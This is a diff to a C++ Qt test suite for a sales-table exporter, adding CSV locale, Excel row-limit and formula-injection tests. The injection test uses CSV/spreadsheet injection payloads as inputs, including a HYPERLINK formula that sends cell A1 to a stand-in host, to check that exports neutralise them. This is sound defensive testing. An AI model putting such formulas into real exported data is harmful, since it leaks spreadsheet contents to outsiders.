@@ -37,14 +37,19 @@ private Q_SLOTS:
     void initTestCase();
     void init();
     void cleanup();
+    void csvReadsBackWithGroupsAndTotals_data();
     void csvReadsBackWithGroupsAndTotals();
     void xlsxReadsBackTypedWithOutline();
     void jsonHasNumbersNullsAndTotals();
+    void formulasReachSpreadsheetsAsText_data();
+    void formulasReachSpreadsheetsAsText();
+    void sheetRowLimitIsCheckedFirst_data();
+    void sheetRowLimitIsCheckedFirst();
     void unwritableFileFailsAndLeavesNothing();
 
 private:
     enum { TABELA = 2, CLIENTE = 6, QTDE = 9, PTABELA = 10, SOBRELA = 12, VENDA = 13 };
-    QJsonDocument python(const char *script, const QString &file);
+    QJsonDocument python(const char *script, const QStringList &arguments);
     std::unique_ptr<GridExportTable> groupedTable();
 
     QTemporaryDir folder;
@@ -70,6 +75,48 @@ ResultSet itemRows()
 {
     return fixtureItemRows(fixture);
 }
+
+// One text column and as many lines as asked, all empty but the last: a
+// sheet's worth of lines for nothing. It counts the cells read.
+class LongTable : public ExportTable
+{
+public:
+    explicit LongTable(int lines)
+        : m_lines(lines)
+    {
+        m_column.caption = m_column.key = QStringLiteral("LINHA");
+    }
+    int columnCount() const override { return 1; }
+    const Column &column(int) const override { return m_column; }
+    int lineCount() const override { return m_lines; }
+    LineKind lineKind(int) const override { return LineKind::Data; }
+    int level(int) const override { return 0; }
+    int levelCount() const override { return 0; }
+    QString caption(int) const override { return QString(); }
+    QString groupKey(int) const override { return QString(); }
+    QString groupValue(int) const override { return QString(); }
+    int groupRowCount(int) const override { return 0; }
+    Cell cell(int line, int column) const override
+    {
+        ++cellsRead;
+        Cell cell;
+        if (line == m_lines - 1) {
+            cell.kind = Cell::Text;
+            cell.text = text(line, column);
+        }
+        return cell;
+    }
+    QString text(int line, int) const override
+    {
+        return line == m_lines - 1 ? QStringLiteral("última") : QString();
+    }
+
+    mutable qint64 cellsRead = 0;
+
+private:
+    int m_lines;
+    Column m_column;
+};
 
 std::vector<int> columnsWithSales()
 {
@@ -99,18 +146,19 @@ void tst_Export::init()
 
 void tst_Export::cleanup()
 {
+    QLocale::setDefault(QLocale(QLocale::Portuguese, QLocale::Brazil));
     rows.reset();
     source.reset();
     items.reset();
 }
 
-QJsonDocument tst_Export::python(const char *script, const QString &file)
+QJsonDocument tst_Export::python(const char *script, const QStringList &arguments)
 {
     // Debian's own Python, which has Debian's openpyxl.
     const QString debianPython = QStringLiteral("/usr/bin/python3");
     QProcess process;
     process.start(QFile::exists(debianPython) ? debianPython : QStringLiteral("python3"),
-        { QStringLiteral("-c"), QString::fromUtf8(script), file });
+        QStringList { QStringLiteral("-c"), QString::fromUtf8(script) } + arguments);
     if (!process.waitForFinished(60000) || process.exitCode() != 0)
         qWarning("%s", process.readAllStandardError().constData());
     return QJsonDocument::fromJson(process.readAllStandardOutput());
@@ -124,9 +172,27 @@ std::unique_ptr<GridExportTable> tst_Export::groupedTable()
     return std::make_unique<GridExportTable>(*rows, *source, columnsWithSales());
 }
 
+// A spreadsheet splits a CSV file on its locale's list separator: ";" where
+// the decimal separator is a comma. The numbers are written in the same
+// locale, so a decimal comma never needs quotes.
+void tst_Export::csvReadsBackWithGroupsAndTotals_data()
+{
+    QTest::addColumn<QLocale>("locale");
+    QTest::addColumn<QString>("separator");
+    QTest::addColumn<QString>("total");
+    QTest::newRow("pt_BR") << QLocale(QLocale::Portuguese, QLocale::Brazil) << ";"
+                           << "30,00";
+    QTest::newRow("C") << QLocale::c() << ","
+                       << "30.00";
+}
+
 void tst_Export::csvReadsBackWithGroupsAndTotals()
 {
     SKIP_UNLESS_LINUX_TOOLS("Python");
+    QFETCH(QLocale, locale);
+    QFETCH(QString, separator);
+    QFETCH(QString, total);
+    QLocale::setDefault(locale);
     const auto table = groupedTable();
     const QString path = folder.filePath(QStringLiteral("itens.csv"));
     QFile file(path);
@@ -138,15 +204,23 @@ void tst_Export::csvReadsBackWithGroupsAndTotals()
 import csv, json, sys
 raw = open(sys.argv[1], 'rb').read()
 with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:
-    rows = list(csv.reader(f, strict=True))
-print(json.dumps({'bom': raw.startswith(b'\xef\xbb\xbf'), 'crlf': b'\r\n' in raw, 'rows': rows}))
+    rows = list(csv.reader(f, delimiter=sys.argv[2], strict=True))
+print(json.dumps({'bom': raw.startswith(b'\xef\xbb\xbf'), 'crlf': b'\r\n' in raw, 'rows': rows,
+                  'lines': raw.decode('utf-8-sig').split('\r\n')}))
 )",
-        path);
+        { path, separator });
     QVERIFY(read.isObject());
     QVERIFY(read[QStringLiteral("bom")].toBool());
     QVERIFY(read[QStringLiteral("crlf")].toBool());
     const QJsonArray lines = read[QStringLiteral("rows")].toArray();
     QCOMPARE(lines.size(), 7); // header, 2 groups, 3 rows, total
+    // Every cell as the grid shows it in that locale.
+    for (int line = 0; line < lines.size(); ++line) {
+        QStringList expected;
+        for (int c = 0; c < table->columnCount(); ++c)
+            expected << (line == 0 ? table->column(c).caption : table->text(line - 1, c));
+        QCOMPARE(lines[line].toVariant().toStringList(), expected);
+    }
     const auto at
         = [&lines](int line, int column) { return lines[line].toArray()[column].toString(); };
     QCOMPARE(at(0, 6), QStringLiteral("CLIENTE"));
@@ -154,16 +228,14 @@ print(json.dumps({'bom': raw.startswith(b'\xef\xbb\xbf'), 'crlf': b'\r\n' in raw
     QCOMPARE(at(1, 0), QStringLiteral("TABELA : (vazio) (1)"));
     QCOMPARE(at(2, 6), QStringLiteral("Bruno\nfilial"));
     QCOMPARE(at(3, 0), QStringLiteral("TABELA : VAREJO (2)"));
-    QCOMPARE(at(3, SOBRELA), QStringLiteral("3,50"));
     QCOMPARE(at(3, QTDE), QStringLiteral("5"));
-    QCOMPARE(at(3, VENDA), QStringLiteral("25,00"));
     QCOMPARE(at(4, 6), QStringLiteral("Cármen")); // sorted descending within the group
     QCOMPARE(at(5, 6), QStringLiteral("Ana \"A\", Ltda"));
-    QCOMPARE(at(5, 1), QStringLiteral("12/03/2026"));
     QCOMPARE(at(6, 0), QStringLiteral("Total"));
-    QCOMPARE(at(6, VENDA), QStringLiteral("30,00"));
-    for (const QJsonValue &line : lines)
-        QCOMPARE(line.toArray().size(), 14);
+    QCOMPARE(at(6, VENDA), total);
+    // The sum stands unquoted, so a spreadsheet takes it for a number.
+    const QJsonArray raw = read[QStringLiteral("lines")].toArray();
+    QVERIFY2(raw[6].toString().endsWith(separator + total), qPrintable(raw[6].toString()));
 }
 
 void tst_Export::xlsxReadsBackTypedWithOutline()
@@ -186,7 +258,7 @@ for r in range(1, ws.max_row + 1):
     out['rows'].append({'level': ws.row_dimensions[r].outline_level, 'cells': cells})
 print(json.dumps(out))
 )",
-        path);
+        { path });
     QVERIFY(read.isObject());
     QCOMPARE(read[QStringLiteral("freeze")].toString(), QStringLiteral("A2"));
     const QJsonArray lines = read[QStringLiteral("rows")].toArray();
@@ -244,6 +316,114 @@ void tst_Export::jsonHasNumbersNullsAndTotals()
     const QJsonObject closing = lines[5][QStringLiteral("totais")].toObject();
     QCOMPARE(closing[QStringLiteral("VENDA")].toDouble(), 30.0);
     QCOMPARE(closing[QStringLiteral("SOBRELA")].toDouble(), 3.5);
+}
+
+// Client names come from the order-entry software, typed by anyone. A
+// spreadsheet opening the text exports must show them, not run them; the
+// typed exports keep them as they are.
+void tst_Export::formulasReachSpreadsheetsAsText_data()
+{
+    QTest::addColumn<QString>("name");
+    QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://x.test/?\"&A1,\"clique\")");
+    QTest::newRow("plus") << QStringLiteral("+SUM(1+1)");
+    QTest::newRow("minus") << QStringLiteral("-2+3");
+    QTest::newRow("at") << QStringLiteral("@A1");
+    QTest::newRow("tab") << QStringLiteral("\tTabulação");
+}
+
+void tst_Export::formulasReachSpreadsheetsAsText()
+{
+    SKIP_UNLESS_LINUX_TOOLS("Python");
+    QFETCH(QString, name);
+    // A table price above the unit price (5.00): the sobrela is -1,50.
+    items->openRows(fixtureItemRows({ { 20, QDate(2026, 3, 12), "VAREJO", "PIX", name, 1, 6.5 } }));
+    const GridExportTable table(*rows, *source, columnsWithSales());
+    const QString guarded = QLatin1Char('\'') + name;
+
+    const QString csv = folder.filePath(QStringLiteral("nomes.csv"));
+    QFile file(csv);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    TextExport::writeCsv(table, file);
+    file.close();
+    const QString xlsx = folder.filePath(QStringLiteral("nomes.xlsx"));
+    XlsxExport::write(table, xlsx);
+    const QJsonDocument read = python(R"(
+import csv, json, sys, openpyxl
+with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:
+    rows = list(csv.reader(f, delimiter=';', strict=True))
+ws = openpyxl.load_workbook(sys.argv[2]).active
+cell = lambda c: [ws.cell(2, int(c) + 1).value, ws.cell(2, int(c) + 1).data_type]
+print(json.dumps({'csv': rows, 'xlsx': [cell(sys.argv[3]), cell(sys.argv[4])]}))
+)",
+        { csv, xlsx, QString::number(CLIENTE), QString::number(SOBRELA) });
+    QVERIFY(read.isObject());
+    const QJsonArray csvRows = read[QStringLiteral("csv")].toArray();
+    QCOMPARE(csvRows.size(), 3); // header, the item, the total
+    QCOMPARE(csvRows[1][CLIENTE].toString(), guarded);
+    QCOMPARE(csvRows[1][SOBRELA].toString(), QStringLiteral("-1,50"));
+    QCOMPARE(csvRows[2][SOBRELA].toString(), QStringLiteral("-1,50"));
+    // A string cell, not a formula; the amount a number.
+    const QJsonArray xlsxCells = read[QStringLiteral("xlsx")].toArray();
+    QCOMPARE(xlsxCells[0].toVariant().toList(), (QVariantList { name, QStringLiteral("s") }));
+    QCOMPARE(xlsxCells[1].toVariant().toList(), (QVariantList { -1.5, QStringLiteral("n") }));
+
+    QBuffer tsv;
+    tsv.open(QIODevice::WriteOnly);
+    TextExport::writeTsv(table, tsv);
+    const QStringList tsvFields = QString::fromUtf8(tsv.data()).split(u'\n').at(1).split(u'\t');
+    QCOMPARE(tsvFields.at(CLIENTE), QString(guarded).replace(u'\t', QLatin1String("\\t")));
+    QCOMPARE(tsvFields.at(SOBRELA), QStringLiteral("-1,50"));
+
+    QBuffer json;
+    json.open(QIODevice::WriteOnly);
+    JsonExport::write(table, json, {});
+    const QJsonArray jsonLines = QJsonDocument::fromJson(json.data()).array();
+    QCOMPARE(jsonLines[0][QStringLiteral("cliente")].toString(), name);
+    QCOMPARE(jsonLines[0][QStringLiteral("SOBRELA")].toDouble(), -1.5);
+}
+
+// A sheet holds 1,048,576 rows, the header's included. A longer export is
+// refused at once, rather than after the seconds it takes to write a million
+// rows, and leaves no file.
+void tst_Export::sheetRowLimitIsCheckedFirst_data()
+{
+    QTest::addColumn<int>("lines");
+    QTest::addColumn<QString>("refusal");
+    QTest::newRow("fills the sheet") << 1048575 << QString();
+    QTest::newRow("one line too many")
+        << 1048576
+        << "A planilha do Excel tem no máximo 1.048.576 linhas, e esta exportação tem 1.048.577 "
+           "(com o cabeçalho e as linhas de grupo e de total). Exporte em CSV, que não tem esse "
+           "limite.";
+}
+
+void tst_Export::sheetRowLimitIsCheckedFirst()
+{
+    QFETCH(int, lines);
+    QFETCH(QString, refusal);
+    const LongTable table(lines);
+    const QString path = folder.filePath(QStringLiteral("longa.xlsx"));
+    QFile::remove(path);
+    if (!refusal.isEmpty()) {
+        try {
+            XlsxExport::write(table, path);
+            QFAIL("a sheet too long was written");
+        } catch (const Error &error) {
+            QCOMPARE(error.message(), refusal);
+        }
+        QCOMPARE(table.cellsRead, 0);
+        QVERIFY(!QFile::exists(path));
+        return;
+    }
+    XlsxExport::write(table, path);
+    SKIP_UNLESS_LINUX_TOOLS("Python");
+    const QJsonDocument read = python(R"(
+import json, sys, openpyxl
+ws = openpyxl.load_workbook(sys.argv[1]).active
+print(json.dumps([ws.max_row, ws.cell(ws.max_row, 1).value]))
+)",
+        { path });
+    QCOMPARE(read.array().toVariantList(), (QVariantList { 1048576, QStringLiteral("última") }));
 }
 
 void tst_Export::unwritableFileFailsAndLeavesNothing()
